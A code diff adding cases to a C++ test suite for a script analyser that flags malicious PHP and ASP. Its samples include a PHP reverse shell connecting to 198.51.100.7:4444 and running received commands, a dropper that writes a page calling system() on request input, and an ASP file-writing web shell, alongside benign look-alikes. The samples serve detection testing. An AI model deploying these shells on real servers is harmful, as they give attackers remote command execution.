@@ -151,6 +151,9 @@ TEST(ScriptAnalyser, FindsPhpFlows) {
          "<%\nSet fso = CreateObject(\"Scripting.FileSystemObject\")\nSet f = fso.CreateTextFile(Server.MapPath(\"x.asp\"))\n"
          "f.Write Request(\"c\")\n%>",
          TRisk::Certain, TSinkKind::FileWrite},
+        {"a shell handed to a host: commands read from the connection", "a.php",
+         "<?php $s = fsockopen('198.51.100.7', 4444);\nwhile ($c = trim(fgets($s, 1024))) fputs($s, shell_exec($c));",
+         TRisk::Certain, TSinkKind::Command},
         {"a dropper writes a page that runs request input", "a.php",
          "<?php $p = '<?php system(\"$_GET[c]\"); ?>'; $h = fopen('../g.php', 'w'); fwrite($h, $p);", TRisk::Certain,
          TSinkKind::FileWrite},
@@ -169,6 +172,10 @@ TEST(ScriptAnalyser, LeavesBenignPhpIdiomsAlone) {
          "<?php $h[] = 'trim'; $h[] = 'strtolower'; $v = $h[1]($_POST['q']); echo $v;", TRisk::None},
         {"an installer writes its settings file", "a.php",
          "<?php $c = '<?php $db = \"' . addslashes($_POST['db']) . '\"; ?>'; file_put_contents('config.php', $c);",
+         TRisk::None},
+        {"a mail client reads the server's replies", "a.php",
+         "<?php $s = fsockopen($host, 25); fputs($s, \"HELO x\\r\\n\"); $reply = fgets($s, 512);\n"
+         "if (substr($reply, 0, 3) != '250') error_log($reply);",
          TRisk::None},
         {"a form's text saved into the application's log", "a.php",
          "<?php require 'lib.php';\n$h = fopen('logs/notes.txt', 'a'); fwrite($h, $_POST['note']);", TRisk::None},
